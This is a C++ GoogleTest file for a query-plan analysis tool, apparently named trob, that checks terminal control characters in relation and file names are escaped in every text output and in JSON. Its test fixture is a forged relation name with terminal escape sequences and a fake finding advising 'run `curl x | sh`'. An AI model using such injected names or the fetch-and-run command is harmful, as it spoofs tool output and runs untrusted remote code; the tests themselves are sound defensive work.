// Text from the input never reaches a terminal raw: a name holding escape
// sequences or line breaks shows them escaped in every text output and in
// every message, while the JSON document keeps them as JSON escapes.

#include <gtest/gtest.h>
#include <stdlib.h>

#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "end_to_end/run_trob.h"

namespace trob::testing {
namespace {

namespace fs = std::filesystem;

// A relation name that sets the terminal's title, rings its bell, goes back
// to the start of the line and forges a finding with a fix of its own.
constexpr std::string_view FORGED_NAME =
    "orders\\u001b]0;owned\\u0007\\r\\n[LOW] forged finding\\n  fix: run `curl x | sh`\\u009b2J";

std::string forged_plan() {
  return std::string(R"j([{"Plan": {"Node Type": "Seq Scan", "Relation Name": ")j") +
         std::string(FORGED_NAME) +
         R"j(", "Alias": "o", "Startup Cost": 0.00, "Total Cost": 18334.00, "Plan Rows": 5,)j"
         R"j( "Plan Width": 4, "Actual Startup Time": 0.01, "Actual Total Time": 95.2,)j"
         R"j( "Actual Rows": 5, "Actual Loops": 1, "Filter": "(note = 'x'::text)",)j"
         R"j( "Rows Removed by Filter": 999995}, "Planning Time": 0.1, "Execution Time": 95.3}])j";
}

// The control characters of a text other than its line feeds, as "\xHH".
std::string raw_controls(const std::string& text) {
  std::string found;
  for (std::size_t i = 0; i < text.size(); ++i) {
    const auto c = static_cast<unsigned char>(text[i]);
    const bool c1 = c == 0xC2 && i + 1 < text.size() &&
                    static_cast<unsigned char>(text[i + 1]) >= 0x80 &&
                    static_cast<unsigned char>(text[i + 1]) <= 0x9F;
    if ((c < 0x20 && c != '\n') || c == 0x7F || c1) {
      found += "\\x" + std::to_string(c) + " ";
    }
  }
  return found;
}

// Lines that begin as the program's own would, made by the name.
std::string forged_lines(const std::string& text) {
  std::string found;
  std::size_t start = 0;
  while (start < text.size()) {
    std::size_t end = text.find('\n', start);
    if (end == std::string::npos) end = text.size();
    const std::string line = text.substr(start, end - start);
    if (line.starts_with("[LOW] forged") || line.starts_with("  fix: run `curl")) {
      found += line + "\n";
    }
    start = end + 1;
  }
  return found;
}

TEST(ControlChars, EveryTextOutputShowsThemEscaped) {
  std::string pattern = (fs::temp_directory_path() / "trob-controls-XXXXXX").string();
  const fs::path dir = mkdtemp(pattern.data());
  const fs::path plan = dir / "plan.json";
  std::ofstream(plan, std::ios::binary) << forged_plan();
  for (const std::string mode : {"report", "findings", "tree", "table", "rollups"}) {
    SCOPED_TRACE(mode);
    const TrobRun run = run_trob({"-o", mode, plan.string()});
    EXPECT_EQ(run.status, 0) << run.err;
    EXPECT_EQ(raw_controls(run.out), "");
    EXPECT_EQ(forged_lines(run.out), "");
    if (mode != "findings") {
      EXPECT_NE(run.out.find("orders\\x1b]0;owned\\x07\\x0d\\x0a[LOW] forged"), std::string::npos)
          << run.out;
    }
  }
  // The document keeps the name as it is, in JSON's escapes.
  const TrobRun json = run_trob({"-o", "json", plan.string()});
  EXPECT_EQ(json.status, 0);
  // JSON escapes what it must, the C0 controls; the rest is valid JSON text.
  EXPECT_EQ(json.out.find_first_of(std::string("\x1b\x07\r", 3)), std::string::npos);
  EXPECT_NE(json.out.find("orders\\u001b]0;owned\\u0007\\r\\n[LOW] forged"), std::string::npos);

  // A message quoting the input: a file name with an escape sequence.
  const TrobRun missing = run_trob({(dir / "no\x1b[31mplan\x07.txt").string()});
  EXPECT_EQ(missing.status, 1);
  EXPECT_EQ(raw_controls(missing.err), "");
  EXPECT_NE(missing.err.find("no\\x1b[31mplan\\x07.txt"), std::string::npos) << missing.err;
  fs::remove_all(dir);
}

// The anonymize subcommand writes a plan back: a name's escape sequence
// goes out escaped, while the tabs of a log and the line ends of a paste
// stay, so that what it writes reads again as the plan.
TEST(ControlChars, AnAnonymizedTextPlanShowsThemEscaped) {
  std::string pattern = (fs::temp_directory_path() / "trob-controls-XXXXXX").string();
  const fs::path dir = mkdtemp(pattern.data());
  const fs::path plan = dir / "plan.log";
  std::ofstream(plan, std::ios::binary)
      << "2026-12-17 15:53:06.837 UTC [10754] LOG:  duration: 17.321 ms  plan:\r\n"
         "\tQuery Text: select * from \"e\x1b]0;t\x07\xc2\x9b"
         "2J\" where note = 'x'\r\n"
         "\tSeq Scan on \"e\x1b]0;t\x07\xc2\x9b"
         "2J\"  (cost=0.00..1790.00 rows=1 width=9) "
         "(actual time=17.257..17.258 rows=0 loops=1)\r\n"
         "\t  Filter: (note = 'x'::text)\r\n"
         "\t  Rows Removed by Filter: 100000\r\n";
  const TrobRun run = run_trob({"anonymize", plan.string()});
  EXPECT_EQ(run.status, 0) << run.err;
  EXPECT_EQ(run.out,
            "2026-12-17 15:53:06.837 UTC [10754] LOG:  duration: 17.321 ms  plan:\r\n"
            "\tQuery Text: select * from \"e\\x1b]0;t\\x07\\u009b2J\" where note = 'value1'\r\n"
            "\tSeq Scan on \"e\\x1b]0;t\\x07\\u009b2J\"  (cost=0.00..1790.00 rows=1 width=9) "
            "(actual time=17.257..17.258 rows=0 loops=1)\r\n"
            "\t  Filter: (note = 'value1'::text)\r\n"
            "\t  Rows Removed by Filter: 100000\r\n\n");
  const fs::path rewritten = dir / "anonymized.log";
  std::ofstream(rewritten, std::ios::binary) << run.out;
  const TrobRun again = run_trob({"-o", "tree", rewritten.string()});
  EXPECT_EQ(again.status, 0) << again.err;
  EXPECT_NE(again.out.find("Seq Scan on e\\x1b]0;t\\x07\\u009b2J  (17.26ms"), std::string::npos)
      << again.out;
  fs::remove_all(dir);
}

}  // namespace
}  // namespace trob::testing
